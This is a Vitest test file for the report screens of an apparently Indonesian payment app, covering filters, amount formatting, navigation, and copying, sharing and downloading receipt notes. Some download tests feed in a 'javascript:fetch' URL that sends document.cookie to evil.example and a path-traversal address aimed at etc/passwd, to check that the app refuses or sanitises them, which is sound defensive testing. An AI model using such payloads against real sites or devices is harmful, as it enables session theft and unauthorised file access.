import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { areaLoad, settle, ok } from "../testing/ports";
import { tabsOf } from "../platform/nav";
import { TabsPage } from "../shell/tabs-page";
import { NewsPage } from "../shell/news-page";
import { MainReport } from "./main-report";
import { ReportMutasi } from "./report-mutasi";
import { ReportTransaksi, noteArea, supplierKind } from "./report-transaksi";
import { amountOf, filterToSend } from "./report-filter";
import type { TransactionRow } from "./report-service";
import { testApp, toastTexts } from "../testing/app";

beforeEach(() => {
  vi.spyOn(console, "log").mockImplementation(() => undefined);
  vi.spyOn(console, "error").mockImplementation(() => undefined);
  vi.useFakeTimers({ toFake: ["Date"] });
  vi.setSystemTime(new Date(2027, 0, 5, 14, 7));
});
afterEach(() => {
  vi.useRealTimers();
  vi.restoreAllMocks();
});

describe("filter and amounts", () => {
  it("sends the agency's dates and a trimmed id, and takes an emptied date as today, also on the form", () => {
    const model = { start: "", end: "2027-01-31", idpel: " 0812 " };
    expect(filterToSend(model)).toEqual({ start: "05-Jan-2027", end: "31-Jan-2027", idpel: "0812" });
    expect(model).toEqual({ start: "2027-01-05", end: "2027-01-31", idpel: " 0812 " });
  });

  it.each([
    [250000, 200000, "50,000"],
    [200000, 250000, "-50,000"],
    ["1500000", "1500000", "0"],
    ["1000.5", "0.2", "1,000.3"],
    [1.23456, 0, "1.235"],
    [undefined, 200000, ""],
    [250000, null, ""],
    ["abc", 1, ""],
  ])("a movement from %j to %j shows %j", (before, after, shown) => {
    expect(amountOf({ saldo_awal: before as number, saldo_akhir: after as number })).toBe(shown);
  });
});

describe("note area of a sale", () => {
  const note = (length: number) => "x".repeat(length);
  it.each([
    [1, note(49), "download"],
    [1, note(48), "note"],
    [1, note(47), "note"],
    ["1", note(60), "download"],
    [1, "", "none"],
    [1, undefined, "none"],
    [1, null, "none"],
    [0, note(400), "note"],
    ["0", note(10), "note"],
    ["", note(60), "note"],
    [0, undefined, "note"],
    [2, "Issued", "none"],
    [undefined, "Issued", "none"],
    [null, "Issued", "none"],
    [true, "Issued", "none"],
    [" ", "Issued", "none"],
  ])("supplier %j with a note of %j characters shows %j", (suplier, ket, area) => {
    expect(noteArea({ suplier: suplier as number, ket: ket as string })).toBe(area);
  });

  it("counts UTF-16 code units", () => {
    expect(noteArea({ suplier: 1, ket: `${"😀".repeat(24)}x` })).toBe("download");
    expect(supplierKind("1.0")).toBe(1);
  });
});

async function openFromMenu(index: 1 | 2) {
  const app = await testApp({ session: { token: "tok-9", nama: "Budi" }, start: true, otherwise: "empty", areas: ["MainReport"] });
  app.forget();
  const rootNav = app.c.app.getRootNav();
  const menu = tabsOf(rootNav.getActive()!.page)!;
  menu.select(4);
  const mainReport = menu.selectedStack()!.getActive()!.page as MainReport;
  expect(mainReport).toBeInstanceOf(MainReport);
  mainReport.menu(index);
  return { ...app, rootNav, mainReport, page: rootNav.getActive()!.page };
}

describe("report menu", () => {
  it("opens the cash statement and the transaction report above the tabs shell, the news from its bar", async () => {
    const { rootNav, mainReport, page } = await openFromMenu(1);
    expect(page).toBeInstanceOf(ReportMutasi);
    mainReport.menu(2);
    expect(rootNav.getActive()!.page).toBeInstanceOf(ReportTransaksi);
    mainReport.menu(3);
    mainReport.goToNews();
    await vi.waitFor(() => expect(rootNav.entries.map((e) => e.Page)).toEqual([TabsPage, ReportMutasi, ReportTransaksi, NewsPage]), areaLoad);
  });

  it("does nothing on the back button", async () => {
    const app = await testApp({ session: { token: "tok-9", nama: "Budi" }, start: true, otherwise: "empty", areas: ["MainReport"] });
    app.forget();
    const tabs = tabsOf(app.c.app.getRootNav().getActive()!.page)!;
    tabs.select(4);
    app.c.root().onBackButton();
    expect(app.c.app.getRootNav().entries.map((e) => e.Page)).toEqual([TabsPage]);
    expect(tabs.selected).toBe(4);
  });
});

describe.each([
  [1, ReportMutasi, "/api/v1/report/cash_statement"],
  [2, ReportTransaksi, "/api/v1/report/transaksi"],
] as const)("report screen %i", (index, Page, url) => {
  it("opens on today and searches once by itself; each search replaces the rows, a failed one keeps them", async () => {
    const { ports, page: opened } = await openFromMenu(index);
    const page = opened as ReportMutasi | ReportTransaksi;
    expect(page.model).toEqual({ start: "2027-01-05", end: "2027-01-05", idpel: "" });
    expect(ports.http.requests.map((r) => r.url)).toEqual([url]);
    expect((ports.http.requests[0].body as { data: unknown }).data).toEqual({ start: "05-Jan-2027", end: "05-Jan-2027", idpel: "" });
    ports.http.requests[0].resolve(ok([{ nama_item: "A" }]));
    await settle();
    expect(page.data).toEqual([{ nama_item: "A" }]);

    page.viewWillEnter();
    expect(ports.http.requests).toHaveLength(1);

    ports.http.handler = () => ({ error: "2", message: "Tanggal awal tidak boleh melewati tanggal akhir" });
    page.model.start = "2027-02-01";
    await page.search();
    expect(page.data).toEqual([{ nama_item: "A" }]);
    expect(page.model.start).toBe("2027-02-01");

    ports.http.handler = () => ok(null);
    await page.search();
    expect(page.data).toEqual([]);
  });

  it("goes back to the tabs shell on the reports tab with the back button, and home with the house button", async () => {
    const { c, rootNav, page } = await openFromMenu(index);
    expect(page).toBeInstanceOf(Page);
    c.airlineService().hideLoading2();
    c.root().onBackButton();
    expect(rootNav.entries.map((e) => e.Page)).toEqual([TabsPage]);
    expect(tabsOf(rootNav.getActive()!.page)!.selected).toBe(4);

    const again = tabsOf(rootNav.getActive()!.page)!.selectedStack()!.getActive()!.page as MainReport;
    again.menu(index);
    (rootNav.getActive()!.page as ReportMutasi).goToHome();
    expect(rootNav.entries.map((e) => e.Page)).toEqual([TabsPage]);
    expect(tabsOf(rootNav.getActive()!.page)!.selected).toBe(0);
  });

  it("ignores the back button while the report is being fetched", async () => {
    const { c, rootNav } = await openFromMenu(index);
    c.root().onBackButton();
    expect(rootNav.entries.map((e) => e.Page)).toEqual([TabsPage, Page]);
  });
});

describe("actions on a sale", () => {
  const sale = (ket: string, suplier: number | string = 0): TransactionRow => ({
    nama_item: "Token PLN 100.000",
    idpel: "14234567890",
    ket,
    suplier,
  });

  async function opened() {
    const app = await openFromMenu(2);
    app.ports.http.requests[0].resolve(ok([]));
    await settle();
    return { ...app, page: app.page as ReportTransaksi };
  }

  it("copies the note of its own row and says so", async () => {
    const { ports, c, page } = await opened();
    await page.copyToClipboard(sale("Token: 5723-1190-8842-3307-6651"));
    await page.copyToClipboard(sale("Token: 1111"));
    expect(ports.clipboard.copied).toEqual(["Token: 5723-1190-8842-3307-6651", "Token: 1111"]);
    expect(toastTexts(c)).toContain("Keterangan disalin");
  });

  it("hands the note on to WhatsApp", async () => {
    const { ports, page } = await opened();
    await page.copyToWhatsapp(sale("SN: 0412987654321098"));
    expect(ports.sharing.shared).toEqual([{ via: "whatsapp", message: "SN: 0412987654321098" }]);
  });

  it.each([
    ["copy", (p: ReportTransaksi, r: TransactionRow) => p.copyToClipboard(r), "Keterangan gagal disalin"],
    ["WhatsApp", (p: ReportTransaksi, r: TransactionRow) => p.copyToWhatsapp(r), "WhatsApp tidak dapat dibuka"],
  ])("a refused %s is told in a toast", async (_name, act, message) => {
    const { ports, c, page } = await opened();
    ports.clipboard.fail = true;
    ports.sharing.fail = true;
    await act(page, sale("SN: 1"));
    expect(toastTexts(c)).toEqual([message]);
  });

  it("copies or shares nothing for a row without a note", async () => {
    const { ports, c, page } = await opened();
    await page.copyToClipboard(sale(""));
    await page.copyToWhatsapp({ suplier: 0 });
    expect(ports.clipboard.copied).toEqual([]);
    expect(ports.sharing.shared).toEqual([]);
    expect(toastTexts(c)).toEqual(["Tidak ada keterangan", "Tidak ada keterangan"]);
  });

  it("downloads the receipt a note names and saves it under the address's own name", async () => {
    const { ports, c, page } = await opened();
    const address = "/struk/STRUK-PLN-POSTPAID-532110298841-INV0001.pdf";
    ports.fileDownload.files.set(address, new Blob(["%PDF-1.4"]));
    await page.download(sale(address, 1));
    expect(ports.fileDownload.requested).toEqual([{ url: address, timeoutMs: 60000 }]);
    expect([...ports.files.saved.keys()]).toEqual(["STRUK-PLN-POSTPAID-532110298841-INV0001.pdf"]);
    expect(toastTexts(c)).toContain("Struk tersimpan di Download: STRUK-PLN-POSTPAID-532110298841-INV0001.pdf");
  });

  it.each([
    ["a name with a path in it", "https://files.example/struk/..%2F..%2Fetc%2Fpasswd.pdf", "etc-passwd.pdf"],
    ["no file name", "https://files.example/struk/?id=7", "struk-14234567890.pdf"],
  ])("a receipt address with %s is saved under a safe name", async (_case, address, name) => {
    const { ports, page } = await opened();
    ports.fileDownload.files.set(address, new Blob(["x"]));
    await page.download(sale(address, 1));
    expect([...ports.files.saved.keys()]).toEqual([name]);
  });

  it.each([
    ["a plain note", "Token: 5723-1190-8842-3307-6651 / 2 x 100.000 / SUGENG RIYADI / R1 1300VA"],
    ["a script address", `javascript:fetch('//evil.example/'+document.cookie)//${"x".repeat(20)}`],
    ["an address of another host without its scheme", "//other.host/struk/STRUK-PLN-POSTPAID-532110298841-INV0001.pdf"],
    ["an address of another scheme", "ftp://other.host/struk/STRUK-PLN-POSTPAID-532110298841-INV0001.pdf"],
    ["an address with a blank in it", "/struk/STRUK PLN POSTPAID 532110298841 INV0001 dan seterusnya.pdf"],
  ])("saves %s as a text file, fetching nothing", async (_case, text) => {
    const { ports, page } = await opened();
    await page.download(sale(text, 1));
    expect(ports.fileDownload.requested).toEqual([]);
    expect(await ports.files.saved.get("struk-14234567890.txt")!.text()).toBe(text);
  });

  it.each([
    ["the download fails", "https://files.example/missing.pdf", false],
    ["the device refuses the file", "https://files.example/ok.pdf", true],
  ])("says so in a toast when %s", async (_case, address, refuse) => {
    const { ports, c, page } = await opened();
    ports.fileDownload.files.set("https://files.example/ok.pdf", new Blob(["x"]));
    ports.files.fail = refuse;
    await page.download(sale(address, 1));
    expect(ports.files.saved.size).toBe(0);
    expect(toastTexts(c).at(-1)).toBe("Struk gagal diunduh");
  });
});
